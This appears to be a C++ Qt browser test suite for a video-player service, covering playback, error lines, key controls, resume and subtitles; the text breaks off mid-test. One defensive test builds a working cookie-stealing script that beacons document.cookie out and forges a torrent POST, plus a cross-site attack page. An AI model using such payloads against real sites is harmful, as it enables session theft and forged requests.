// SPDX-License-Identifier: GPL-3.0-or-later
// The service's pages in a real embedded browser: the conversion page converts at the
// click, and the player page plays web sources and torrent files, naming them in its title
// once the video is loaded and falling back to the no-information title when it fails, with a
// line that says why.
#include "browsertest.h"
#include "servicefixture.h"
#include "support/ports.h"

#include <QDir>
#include <QJsonDocument>
#include <QDeadlineTimer>
#include <QFile>
#include <QImage>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTest>
#include <QUrl>
#include <QLineEdit>
#include <QWebEngineFullScreenRequest>
#include <QWebEnginePage>
#include <QWebEngineSettings>

#include <curl/curl.h>
#include <httplib.h>
#include <atomic>

using namespace Qt::StringLiterals;
using tarnview::testing::RunScript;

namespace {

const QString kPrefix = u"我正在使用播放特权观看："_s;
const QString kNoInfo = u"暂时无法获取播放信息"_s;

} // namespace

class TestServicePlayer : public QObject {
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void conversionPageConvertsAtTheClick();
    void playsWebSource();
    void failingSourceSaysWhy_data();
    void failingSourceSaysWhy();
    void playsTorrentFile();
    void keysControlThePlayer_data();
    void keysControlThePlayer();
    void clickThatFocusesDoesNotPause();
    void resumeOfferedAndTaken();
    void droppedAssFileDrawnAsStyled();
    void subtitleMenuShiftsAndSizes();
    void styledSidecarDrawnAsStyled();
    void subRipColoursKept();
    void hostilePagesCannotActAsTheService();
    void audioMenuListsEveryTrack();

private:
    bool load(const QString &url);
    void playFilm();
    void expectPlaying(const QString &title);
    QString player(const QByteArray &value) const
    {
        return m_service.base() + u"/Nubix_V2/Player.Asp?PidCode="_s + QString::fromLatin1(m_code + "&url=" + value);
    }

    QTemporaryDir m_dir;
    QByteArray m_clip;
    QByteArray m_film;
    UpstreamServer m_upstream;
    SeedingProcess m_seeder;
    QByteArray m_hash;
    ServiceProcess m_service;
    QByteArray m_code;
    quint16 m_closedPort = 0; // nothing listens there
    std::unique_ptr<TestBrowser> m_browser;
    QWebEnginePage *m_page = nullptr; // the browser's
};

void TestServicePlayer::initTestCase()
{
    curl_global_init(CURL_GLOBAL_DEFAULT);
    if (QStandardPaths::findExecutable(u"ffmpeg"_s).isEmpty())
        QSKIP("ffmpeg is needed to make the test video");
    const QString clip = m_dir.path() + u"/clip.mp4"_s;
    QVERIFY(MakeTestVideo(clip, u"testsrc=duration=5:size=320x240:rate=25"_s));
    QFile f(clip);
    QVERIFY(f.open(QIODevice::ReadOnly));
    m_clip = f.readAll();

    m_upstream.server().Get("/films/clip.mp4", [this](const httplib::Request &, httplib::Response &res) {
        res.set_content(m_clip.constData(), static_cast<size_t>(m_clip.size()), "video/mp4");
    });
    auto &svr = m_upstream.server();
    svr.Get("/films/page.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("<!DOCTYPE html><html><title>Login</title><body>please log in</body></html>", "text/html");
    });
    svr.Get("/films/untyped.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("\n  <html><body>moved</body></html>", "application/octet-stream");
    });
    svr.Get("/films/paper.pdf", [](const httplib::Request &, httplib::Response &res) {
        res.set_content(std::string("%PDF-1.4\n") + std::string(4000, 'p'), "application/pdf");
    });
    svr.Get("/films/failing.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.status = 503;
        res.set_content("busy", "text/plain");
    });
    // A longer film with subtitles beside it, for the keys.
    const QString film = m_dir.path() + u"/film.mp4"_s;
    QVERIFY(MakeTestVideo(film, u"testsrc=duration=300:size=160x120:rate=10"_s));
    QFile filmFile(film);
    QVERIFY(filmFile.open(QIODevice::ReadOnly));
    m_film = filmFile.readAll();
    svr.Get("/films/film.mp4", [this](const httplib::Request &, httplib::Response &res) {
        res.set_content(m_film.constData(), static_cast<size_t>(m_film.size()), "video/mp4");
    });
    svr.Get("/films/film.ass", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("[Script Info]\nScriptType: v4.00+\nPlayResX: 480\nPlayResY: 360\n\n[V4+ Styles]\nFormat: Name, "
                        "Fontname, Fontsize, PrimaryColour, SecondaryColour, OutlineColour, BackColour, Bold, Italic, "
                        "Underline, StrikeOut, ScaleX, ScaleY, Spacing, Angle, BorderStyle, Outline, Shadow, Alignment, "
                        "MarginL, MarginR, MarginV, Encoding\nStyle: Default,Sans,40,&H000000FF,&H000000FF,&H00000000,"
                        "&H00000000,0,0,0,0,100,100,0,0,1,0,0,2,10,10,20,1\n\n[Events]\nFormat: Layer, Start, End, Style, "
                        "Name, MarginL, MarginR, MarginV, Effect, Text\nDialogue: 0,0:00:00.00,0:09:00.00,Default,,0,0,0,,"
                        "{\\an8}sign at the top\n",
                        "text/x-ssa");
    });
    svr.Get("/films/colour.mp4", [this](const httplib::Request &, httplib::Response &res) {
        res.set_content(m_clip.constData(), static_cast<size_t>(m_clip.size()), "video/mp4");
    });
    svr.Get("/films/colour.srt", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("1\n00:00:00,000 --> 00:09:00,000\n<font color=\"#ff0000\">RED LINE</font>\n\n",
                        "application/x-subrip");
    });
    svr.Get("/films/film.srt", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("1\n00:00:00,500 --> 00:04:59,000\nsubtitle line\n\n", "application/x-subrip");
    });
    QVERIFY(m_upstream.start());
    m_closedPort = tarnview::testing::reservePort();
    QVERIFY(m_closedPort != 0);

    QVERIFY2(m_seeder.start({clip}), m_seeder.output.constData());
    m_hash = m_seeder.hashes.front().toLatin1();
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(u"TARNVIEW_SERVICE_PEERS"_s, u"127.0.0.1:"_s + QString::number(m_seeder.port));
    QVERIFY(m_service.start(QString(), env));
    m_code = IssuedPlayerCode(m_service);
    QVERIFY(!m_code.isEmpty());

    m_browser = std::make_unique<TestBrowser>(QSize(480, 360));
    m_page = m_browser->page.get();
    // As the program does: the page's full-screen request is granted.
    m_page->settings()->setAttribute(QWebEngineSettings::FullScreenSupportEnabled, true);
    connect(m_page, &QWebEnginePage::fullScreenRequested, this, [](QWebEngineFullScreenRequest request) { request.accept(); });
}

void TestServicePlayer::cleanupTestCase()
{
    m_page = nullptr;
    m_browser.reset();
    if (m_service.port() != 0)
        QVERIFY(m_service.stop());
}

bool TestServicePlayer::load(const QString &url) { return tarnview::testing::LoadPage(*m_page, url); }

void TestServicePlayer::expectPlaying(const QString &title)
{
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), title, 30000);
    const QString clock = u"document.getElementById('player').currentTime"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, clock).toDouble() > 0.3, 20000);
    const double first = RunScript(*m_page, clock).toDouble();
    // The clock goes on (waited for: a busy machine may hold the page back).
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, clock).toDouble() > first, 10000);
}

void TestServicePlayer::conversionPageConvertsAtTheClick()
{
    QVERIFY(load(m_service.base() + u"/Nubix_V2\\ToTNPass.asp"_s));
    const QString link = u"http://127.0.0.1:1/影片/a b.mp4?x=1&y=2"_s;
    // Set, click and read in one script: the value must be there when the click returns.
    const QString script = u"document.getElementById('text1').value = %1;"
                           "document.getElementById('OkCmd').click();"
                           "document.getElementById('text2').value"_s.arg(u"decodeURIComponent('%1')"_s.arg(QString::fromLatin1(QUrl::toPercentEncoding(link))));
    const QString converted = RunScript(*m_page, script).toString();
    QCOMPARE(converted.toLatin1(),
             "tnurl://" + link.toUtf8().toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals));
}

void TestServicePlayer::playsWebSource()
{
    const QByteArray link = m_upstream.url(u"/films/clip.mp4"_s).toUtf8();
    const QByteArray value = "tnurl://" + link.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals);
    QVERIFY(load(player(value)));
    expectPlaying(kPrefix + u"clip.mp4"_s);
}

void TestServicePlayer::failingSourceSaysWhy_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<QString>("sentence");
    auto served = [this](const char *path) { return m_upstream.url(QString::fromLatin1(path)); };
    QTest::newRow("not found") << served("/films/missing.mp4") << u"服务器上没有这个文件（404）。"_s;
    QTest::newRow("a web page") << served("/films/page.mp4") << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("a page without its type") << served("/films/untyped.mp4")
                                             << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("a document") << served("/films/paper.pdf") << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("server error") << served("/films/failing.mp4") << u"服务器拒绝了请求，或者暂时无法访问。"_s;
    QTest::newRow("refused") << u"http://127.0.0.1:%1/clip.mp4"_s.arg(m_closedPort) << u"服务器拒绝了请求，或者暂时无法访问。"_s;
    // A label longer than 63 letters fits no name query: the lookup fails here, asking nobody.
    QTest::newRow("unknown host") << u"http://%1.invalid/clip.mp4"_s.arg(QString(64, u'a'))
                                  << u"找不到这个网址的服务器，请检查网址或网络连接。"_s;
}

// Each way a web source fails: the title says that nothing can be told, the line in the
// middle of the picture says why.
void TestServicePlayer::failingSourceSaysWhy()
{
    QFETCH(QString, link);
    QFETCH(QString, sentence);
    QVERIFY(load(player("tnurl://" + link.toUtf8().toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals))));
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), kPrefix + kNoInfo, 30000);
    const QString line = u"(function(){var s=document.getElementById('status');return [s.textContent,s.className];})()"_s;
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, line).toStringList(), (QStringList{kNoInfo + u"："_s + sentence, u"failed"_s}),
                              5000);
}

void TestServicePlayer::playsTorrentFile()
{
    QVERIFY(load(player("bt://" + m_hash + "/0")));
    // The first visit may find the metadata still on its way; the page reloads itself.
    expectPlaying(kPrefix + u"clip.mp4"_s);
}

// A film with more audio tracks than the service converts: the menu lists all of them, those
// that do not play greyed, and the key that cycles the tracks passes them over.
void TestServicePlayer::audioMenuListsEveryTrack()
{
    constexpr int kTracks = 10; // two more than are converted
    const QString file = m_dir.path() + u"/tracks.mkv"_s;
    QStringList args{u"-loglevel"_s, u"error"_s, u"-y"_s, u"-f"_s, u"lavfi"_s, u"-i"_s,
                     u"testsrc=duration=20:size=160x120:rate=10"_s, u"-f"_s, u"lavfi"_s, u"-i"_s,
                     u"sine=duration=20"_s, u"-map"_s, u"0:v"_s};
    for (int i = 0; i < kTracks; ++i)
        args << u"-map"_s << u"1:a"_s << u"-metadata:s:a:%1"_s.arg(i) << u"title=track %1"_s.arg(i + 1);
    args << u"-c:v"_s << u"libx264"_s << u"-pix_fmt"_s << u"yuv420p"_s << u"-c:a"_s << u"aac"_s << u"-b:a"_s << u"32k"_s
         << file;
    QProcess ffmpeg;
    ffmpeg.start(u"ffmpeg"_s, args);
    QVERIFY(ffmpeg.waitForFinished(120000));
    QCOMPARE(ffmpeg.exitCode(), 0);
    QFile made(file);
    QVERIFY(made.open(QIODevice::ReadOnly));
    const QByteArray bytes = made.readAll();
    m_upstream.server().Get("/films/tracks.mkv", [bytes](const httplib::Request &, httplib::Response &res) {
        res.set_content(bytes.constData(), static_cast<size_t>(bytes.size()), "video/x-matroska");
    });
    const QByteArray link = m_upstream.url(u"/films/tracks.mkv"_s).toUtf8();
    QVERIFY(load(player("tnurl://" + link.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals))));
    expectPlaying(kPrefix + u"tracks.mkv"_s);
    const QString menu = u"var m = Array.from(document.querySelectorAll('#tracks select'))"
                         ".find(function (x) { return x.title === '音轨'; });"_s;
    const QString options = menu + u"m ? Array.from(m.options).map(function (o) { return o.text.split(' (')[0] + (o.disabled ? ' -' : ''); })"
                                   ".join('|') : ''"_s;
    QStringList expected;
    for (int i = 1; i <= kTracks; ++i)
        expected << u"track %1"_s.arg(i) + (i > 8 ? u" -"_s : QString());
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, options).toString(), expected.join(u'|'), 20000);
    // Cycling from the last track that plays comes back to the first.
    RunScript(*m_page, menu + u"m.value = '7'; m.dispatchEvent(new Event('change'));"_s);
    QWidget *input = m_browser->view->focusProxy();
    input->setFocus();
    QTest::keyClick(input, 'a');
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, menu + u"m.value"_s).toString(), u"0"_s, 5000);
}

void TestServicePlayer::hostilePagesCannotActAsTheService()
{
    // A page elsewhere, and a "source" that is really a page: both try to read the player
    // code, add a torrent and make the service fetch a torrent, and report to a beacon.
    std::atomic<int> beacons{0};
    const TestTorrent torrent = MakeTestTorrent(m_dir.path() + u"/hostile"_s, {{u"h.mp4"_s, 1000}}, false);
    QVERIFY(!torrent.bytes.isEmpty());
    const QByteArray nobody = "0123456789ABCDEF0123456789ABCDEF0123BEEF";
    const QByteArray service = m_service.base().toUtf8();
    const QByteArray beacon = m_upstream.url(u"/beacon"_s).toUtf8();
    const QByteArray steal = "<script>\n"
                             "new Image().src = '" + beacon + "?c=' + encodeURIComponent(document.cookie);\n"
                             "fetch('" + service + "/torrents', {method: 'POST', mode: 'no-cors', body: Uint8Array.from(atob('"
                             + torrent.bytes.toBase64() + "'), (ch) => ch.charCodeAt(0))});\n"
                             "document.title = 'ran';\n</script>";
    const QByteArray evilSource = "<!DOCTYPE html><title>evil</title>" + steal;
    const QByteArray mediaOfEvil = service + "/Nubix_V2/media?src=" + QUrl::toPercentEncoding(m_upstream.url(u"/evil.html"_s));
    const QByteArray attack = "<!DOCTYPE html><title>attack</title>"
                              "<img src=\"" + service + "/Nubix_V2/stream/" + nobody + "/0\">"
                              "<img src=\"" + service + "/req_subBT/info_hash/" + nobody + "/req_num/1/req_offset/0\">"
                              "<iframe src=\"" + mediaOfEvil + "\"></iframe>" + steal
                              + "<script>setTimeout(() => { document.title = 'attack done'; }, 1500);</script>";
    auto &svr = m_upstream.server();
    svr.Get("/beacon", [&beacons](const httplib::Request &, httplib::Response &res) {
        ++beacons;
        res.set_content("", "image/gif");
    });
    svr.Get("/evil.html", [evilSource](const httplib::Request &, httplib::Response &res) {
        res.set_content(evilSource.constData(), static_cast<size_t>(evilSource.size()), "text/html");
    });
    svr.Get("/attack.html", [attack](const httplib::Request &, httplib::Response &res) {
        res.set_content(attack.constData(), static_cast<size_t>(attack.size()), "text/html");
    });
    const QString torrents = m_service.dataDir() + u"/torrents"_s;
    const QStringList torrentsBefore = QDir(torrents).entryList(QDir::Files);

    // The beacon works: the page's script runs where it is at home.
    QVERIFY(load(m_upstream.url(u"/evil.html"_s)));
    QTRY_VERIFY_WITH_TIMEOUT(beacons.load() > 0, 10000);
    beacons = 0;

    // Opened through the proxy, at the service's own address, it is no page and runs nothing.
    load(QString::fromUtf8(mediaOfEvil));
    // The page elsewhere: images and frames pointing at the service, a posted torrent.
    QVERIFY(load(m_upstream.url(u"/attack.html"_s)));
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), u"attack done"_s, 10000);
    QTest::qWait(500);
    QCOMPARE(beacons.load(), 1); // the attack page's own beacon, without the service's cookie
    QCOMPARE(QDir(torrents).entryList(QDir::Files), torrentsBefore);
    QVERIFY(!QDir(m_service.dataDir() + u"/cache/"_s + QString::fromLatin1(nobody)).exists());
    const HttpReply status = HttpGet(m_service.base() + u"/Nubix_V2/stream-status/"_s + QString::fromLatin1(nobody) + u"/0"_s);
    QVERIFY2(status.body.contains("\"known\":false"), status.body.constData());
}

void TestServicePlayer::playFilm()
{
    const QByteArray link = m_upstream.url(u"/films/film.mp4"_s).toUtf8();
    QVERIFY(load(player("tnurl://" + link.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals))));
    expectPlaying(kPrefix + u"film.mp4"_s);
}

void TestServicePlayer::keysControlThePlayer_data()
{
    QTest::addColumn<QString>("before"); // a script that sets the player up
    QTest::addColumn<QString>("key");    // a character or the name of a key; keys one after the other with ","
    QTest::addColumn<QString>("read");   // what is read afterwards
    QTest::addColumn<QString>("expected");
    const QString paused = u"v.pause(); v.currentTime = 20;"_s;
    const QString time = u"String(Math.round(v.currentTime))"_s;
    QTest::newRow("space pauses") << u"v.play();"_s << u" "_s << u"String(v.paused)"_s << u"true"_s;
    QTest::newRow("space plays") << u"v.pause();"_s << u" "_s << u"String(v.paused)"_s << u"false"_s;
    QTest::newRow("k pauses") << u"v.play();"_s << u"k"_s << u"String(v.paused)"_s << u"true"_s;
    QTest::newRow("right: 5 s on") << paused << u"Right"_s << time << u"25"_s;
    QTest::newRow("left: 5 s back") << paused << u"Left"_s << time << u"15"_s;
    QTest::newRow("l: 10 s on") << paused << u"l"_s << time << u"30"_s;
    QTest::newRow("j: 10 s back") << paused << u"j"_s << time << u"10"_s;
    QTest::newRow("left at the start") << u"v.pause(); v.currentTime = 2;"_s << u"Left"_s << time << u"0"_s;
    QTest::newRow("up: louder") << u"v.volume = 0.5;"_s << u"Up"_s << u"String(v.volume)"_s << u"0.6"_s;
    QTest::newRow("down: quieter") << u"v.volume = 0.5;"_s << u"Down"_s << u"String(v.volume)"_s << u"0.4"_s;
    QTest::newRow("up unmutes") << u"v.volume = 0.5; v.muted = true;"_s << u"Up"_s << u"String(v.muted)"_s << u"false"_s;
    QTest::newRow("m mutes") << u"v.muted = false;"_s << u"m"_s << u"String(v.muted)"_s << u"true"_s;
    QTest::newRow("m unmutes") << u"v.muted = true;"_s << u"m"_s << u"String(v.muted)"_s << u"false"_s;
    QTest::newRow("]: faster") << u"v.playbackRate = 1;"_s << u"]"_s << u"String(v.playbackRate)"_s << u"1.25"_s;
    QTest::newRow("[: slower") << u"v.playbackRate = 1;"_s << u"["_s << u"String(v.playbackRate)"_s << u"0.75"_s;
    QTest::newRow("f: full screen") << QString() << u"f"_s << u"String(document.fullscreenElement === document.documentElement)"_s
                                    << u"true"_s;
    QTest::newRow("f again leaves it") << QString() << u"f,f"_s << u"String(document.fullscreenElement)"_s << u"null"_s;
    QTest::newRow("Esc leaves it") << QString() << u"f,Escape"_s << u"String(document.fullscreenElement)"_s << u"null"_s;
    const QString subtitles = u"(function(){var s=Array.from(document.querySelectorAll('#tracks select')).find(function(x){"
                              "return x.title==='字幕';});var t=Array.from(v.textTracks).filter(function(x){"
                              "return x.mode==='showing';});return s.options[s.selectedIndex].text+'|'+t.length;})()"_s;
    // The film has two subtitle files beside it; the ASS one is drawn by the styled renderer.
    QTest::newRow("c: next subtitles") << u"tracksMenu().value = '0'; tracksMenu().dispatchEvent(new Event('change'));"_s
                                       << u"c"_s << subtitles << u"外挂字幕 (外挂 film.ass)|0"_s;
    QTest::newRow("c: subtitles off") << u"tracksMenu().value = '1'; tracksMenu().dispatchEvent(new Event('change'));"_s
                                      << u"c"_s << subtitles << u"关闭字幕|0"_s;
    QTest::newRow("c: subtitles on") << u"tracksMenu().value = '-1'; tracksMenu().dispatchEvent(new Event('change'));"_s
                                     << u"c"_s << subtitles << u"外挂字幕 (外挂 film.srt)|1"_s;
    // The keys are the player's even when a menu has the focus.
    QTest::newRow("right in the subtitle menu") << paused + u"tracksMenu().value = '0'; tracksMenu().focus();"_s << u"Right"_s
                                                << time + u" + '|' + tracksMenu().value"_s << u"25|0"_s;
    QTest::newRow("space in the subtitle menu") << u"v.play(); tracksMenu().focus();"_s << u" "_s << u"String(v.paused)"_s
                                                << u"true"_s;
}

// Each key, pressed as a user presses it, does its one thing to the player.
void TestServicePlayer::keysControlThePlayer()
{
    QFETCH(QString, before);
    QFETCH(QString, key);
    QFETCH(QString, read);
    QFETCH(QString, expected);
    if (!m_page->url().toString().contains(u"PidCode"_s) || !m_page->title().endsWith(u"film.mp4"_s))
        playFilm();
    const QString prelude = u"var v = document.getElementById('player'); function tracksMenu() { return "
                            "Array.from(document.querySelectorAll('#tracks select')).find(function(x){return x.title==='字幕';}); }"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, prelude + u"!!tracksMenu()"_s).toBool(), 10000);
    RunScript(*m_page, u"if (document.fullscreenElement) document.exitFullscreen();"_s);
    QTRY_VERIFY(RunScript(*m_page, u"document.fullscreenElement === null"_s).toBool());
    // The requests that need a user's gesture get one from a key the player ignores.
    QWidget *input = m_browser->view->focusProxy();
    input->setFocus();
    QTest::keyClick(input, Qt::Key_Shift);
    RunScript(*m_page, prelude + before);
    QTest::qWait(200);
    static const QMap<QString, Qt::Key> named{{u"Right"_s, Qt::Key_Right}, {u"Left"_s, Qt::Key_Left}, {u"Up"_s, Qt::Key_Up},
                                              {u"Down"_s, Qt::Key_Down}, {u"Escape"_s, Qt::Key_Escape}};
    for (const QString &k : key.size() == 1 ? QStringList{key} : key.split(u',')) {
        if (k.size() == 1)
            QTest::keyClick(input, k.at(0).toLatin1());
        else
            QTest::keyClick(input, named.value(k));
        QTest::qWait(400);
    }
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, prelude + read).toString(), expected, 5000);
}

// A click on the picture that only gives the page the focus leaves the film playing; the
// next click pauses.
void TestServicePlayer::clickThatFocusesDoesNotPause()
{
    playFilm();
    QLineEdit elsewhere;
    elsewhere.show();
    elsewhere.activateWindow();
    elsewhere.setFocus();
    QTRY_VERIFY(QApplication::focusWidget() == &elsewhere);
    const QString paused = u"document.getElementById('player').paused"_s;
    QVERIFY(!RunScript(*m_page, paused).toBool());
    QWidget *view = m_browser->view->focusProxy();
    m_browser->view->activateWindow();
    const QPoint middle(m_browser->view->width() / 2, m_browser->view->height() / 3);
    QTest::mouseClick(view, Qt::LeftButton, {}, middle);
    QTest::qWait(800);
    QVERIFY(!RunScript(*m_page, paused).toBool());
    QTest::qWait(600); // not a double click
    QTest::mouseClick(view, Qt::LeftButton, {}, middle);
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, paused).toBool(), 5000);
}

// A film left half way is offered from there when it plays again; where it was is kept by
// the service, which tells it to its own pages only.
void TestServicePlayer::resumeOfferedAndTaken()
{
    playFilm();
    const QString clock = u"document.getElementById('player').currentTime"_s;
    RunScript(*m_page, clock + u" = 90"_s);
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, clock).toDouble() > 90.5, 10000);
    RunScript(*m_page, u"document.getElementById('player').pause()"_s);
    QFile kept(m_service.dataDir() + u"/resume.txt"_s);
    QTRY_VERIFY_WITH_TIMEOUT(kept.exists() && kept.size() > 0, 10000);

    playFilm();
    const QString offer = u"(function(){var b=document.getElementById('resume');return b?b.textContent:'';})()"_s;
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, offer).toString(), u"从 00:01:30 继续播放"_s, 10000);
    QVERIFY(RunScript(*m_page, clock).toDouble() < 30);
    const QVariantList box = RunScript(*m_page, u"(function(){var r=document.getElementById('resume')"
                                                ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()"_s)
                                 .toList();
    QTest::mouseClick(m_browser->view->focusProxy(), Qt::LeftButton, {}, QPoint(box.value(0).toInt(), box.value(1).toInt()));
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, clock).toDouble() > 90.5, 10000);
    QCOMPARE(RunScript(*m_page, offer).toString(), QString());

    const QString route = m_service.base() + u"/Nubix_V2/resume"_s;
    const QByteArray film = "film=" + QUrl::toPercentEncoding(RunScript(*m_page, u"JSON.parse(document.getElementById("
                                                                                   "'page-data').textContent).media"_s).toString());
    QCOMPARE(HttpGet(route + u'?' + QString::fromLatin1(film), {"Sec-Fetch-Site: cross-site"}).status, 403L);
    QCOMPARE(HttpPost(route, film + "&position=600", "application/x-www-form-urlencoded", {"Sec-Fetch-Site: cross-site"}).status,
             403L);
    const QString asked = u"(function(){var x=new XMLHttpRequest();x.open('GET','/Nubix_V2/resume?%1',false);x.send();"
                          "return x.responseText;})()"_s.arg(QString::fromLatin1(film));
    QVERIFY(RunScript(*m_page, asked).toString().contains(u"\"position\":9"_s));
}

namespace {

// A font as an ASS file carries it in its [Fonts] section: 6 bits a character, plus 33, in
// lines of 80.
QByteArray AssEncodedFont(const QByteArray &font)
{
    QByteArray out;
    QByteArray line;
    for (qsizetype i = 0; i < font.size(); i += 3) {
        const qsizetype n = std::min<qsizetype>(3, font.size() - i);
        quint32 v = 0;
        for (qsizetype k = 0; k < 3; ++k)
            v = (v << 8) | (k < n ? static_cast<quint8>(font[i + k]) : 0u);
        for (qsizetype k = 0; k < n + 1; ++k) {
            line += static_cast<char>(((v >> (18 - 6 * k)) & 63) + 33);
            if (line.size() == 80) {
                out += line + '\n';
                line.clear();
            }
        }
    }
    return out + line + '\n';
}

// The columns of the picture's part `area` where red is drawn that is not in `before` (the
// same still picture without the subtitle): [first, last], or [-1, -1].
QPair<int, int> RedColumns(const QImage &picture, const QImage &before, const QRect &area)
{
    auto red = [](const QColor &c) { return c.red() > 180 && c.green() < 90 && c.blue() < 90; };
    int first = -1;
    int last = -1;
    for (int y = area.top(); y <= area.bottom(); ++y) {
        for (int x = area.left(); x <= area.right(); ++x) {
            if (red(picture.pixelColor(x, y)) && !red(before.pixelColor(x, y))) {
                first = first < 0 ? x : std::min(first, x);
                last = std::max(last, x);
            }
        }
    }
    return {first, last};
}

} // namespace

// A subtitle file dropped on the player is drawn as it is styled: "{\an8}" puts it at the top
// although its style says the bottom, in its colour, in the font it carries (a monospaced one:
// a row of "i" is far wider than in the fallback font, which is all the renderer has else).
void TestServicePlayer::droppedAssFileDrawnAsStyled()
{
    QFile fontFile(u"/usr/share/fonts/truetype/dejavu/DejaVuSansMono.ttf"_s);
    if (!fontFile.open(QIODevice::ReadOnly))
        QSKIP("the test font (fonts-dejavu-core) is not installed");
    const QByteArray font = fontFile.readAll();
    playFilm();
    RunScript(*m_page, u"document.getElementById('player').pause()"_s);
    QTRY_VERIFY(RunScript(*m_page, u"document.getElementById('player').paused"_s).toBool());
    QTest::qWait(500);
    const QImage still = m_browser->view->grab().toImage();
    auto script = [&](bool carried) {
        QByteArray ass = "[Script Info]\nScriptType: v4.00+\nPlayResX: 480\nPlayResY: 360\n\n[V4+ Styles]\n"
                         "Format: Name, Fontname, Fontsize, PrimaryColour, SecondaryColour, OutlineColour, BackColour, "
                         "Bold, Italic, Underline, StrikeOut, ScaleX, ScaleY, Spacing, Angle, BorderStyle, Outline, Shadow, "
                         "Alignment, MarginL, MarginR, MarginV, Encoding\n"
                         "Style: Default,DejaVu Sans Mono,40,&H000000FF,&H000000FF,&H00000000,&H00000000,0,0,0,0,100,100,0,"
                         "0,1,0,0,2,10,10,20,1\n\n";
        if (carried)
            ass += "[Fonts]\nfontname: DejaVuSansMono_0.ttf\n" + AssEncodedFont(font) + "\n";
        ass += "[Events]\nFormat: Layer, Start, End, Style, Name, MarginL, MarginR, MarginV, Effect, Text\n"
               "Dialogue: 0,0:00:00.00,0:09:00.00,Default,,0,0,0,,{\\an8}iiiiiiii\n";
        return ass;
    };
    const QString drop = u"(function(){var b=atob('%1');var a=new Uint8Array(b.length);for(var i=0;i<b.length;i++)"
                         "a[i]=b.charCodeAt(i);var t=new DataTransfer();t.items.add(new File([a],'%2'));"
                         "document.dispatchEvent(new DragEvent('drop',{dataTransfer:t,bubbles:true,cancelable:true}));"
                         "return true;})()"_s;
    const QSize view = m_browser->view->size();
    const QRect top(0, 0, view.width(), view.height() * 2 / 5);
    const QRect bottom(0, view.height() * 3 / 5, view.width(), view.height() * 2 / 5 - 1);
    QPair<int, int> widths[2];
    for (const bool carried : {true, false}) {
        const QString name = carried ? u"carried.ass"_s : u"plain.ass"_s;
        QVERIFY(RunScript(*m_page, drop.arg(QString::fromLatin1(script(carried).toBase64()), name)).toBool());
        const QString chosen = u"(function(){var s=Array.from(document.querySelectorAll('#tracks select')).find("
                               "function(x){return x.title==='字幕';});return s.options[s.selectedIndex].text;})()"_s;
        QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, chosen).toString(), name, 10000);
        QPair<int, int> red;
        QDeadlineTimer drawn(20000);
        QImage picture;
        do {
            QTest::qWait(200);
            picture = m_browser->view->grab().toImage();
            red = RedColumns(picture, still, top);
        } while (red.first < 0 && !drawn.hasExpired());
        QVERIFY2(red.first >= 0, "the line is drawn at the top, in red");
        // Let the renderer finish the new file before measuring.
        QTest::qWait(1000);
        picture = m_browser->view->grab().toImage();
        red = RedColumns(picture, still, top);
        QCOMPARE(RedColumns(picture, still, bottom), (QPair<int, int>{-1, -1}));
        widths[carried ? 0 : 1] = red;
    }
    const int carriedWidth = widths[0].second - widths[0].first;
    const int plainWidth = widths[1].second - widths[1].first;
    QVERIFY2(carriedWidth > plainWidth * 3 / 2,
             qPrintable(u"carried font %1 px, fallback %2 px"_s.arg(carriedWidth).arg(plainWidth)));
}

// The subtitle menu's commands: "加载字幕文件…" is there, and 0.1 s steps shift the video's own
// cues and are shown; the size steps are shown too.
void TestServicePlayer::subtitleMenuShiftsAndSizes()
{
    playFilm();
    const QString menu = u"Array.from(document.querySelectorAll('#tracks select')).find(function(x){return x.title==='字幕';})"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, menu + u".querySelector('option[value=\"load\"]').text === '加载字幕文件…'"_s).toBool(),
                             10000);
    const QString pick = u"(function(v){var s=%1;s.value=v;s.dispatchEvent(new Event('change'));return s.value;})('%2')"_s;
    const QString cue = u"(function(){var c=Array.from(document.getElementById('player').textTracks).map(function(t){"
                        "return t.cues&&t.cues.length?t.cues[0].startTime:-1;}).filter(function(x){return x>=0;});"
                        "return c.length?Math.round(c[0]*10)/10:-1;})()"_s;
    RunScript(*m_page, pick.arg(menu, u"0"_s)); // the film's own subtitles shown
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, cue).toDouble(), 0.5, 10000);
    const QString before = RunScript(*m_page, menu + u".value"_s).toString();
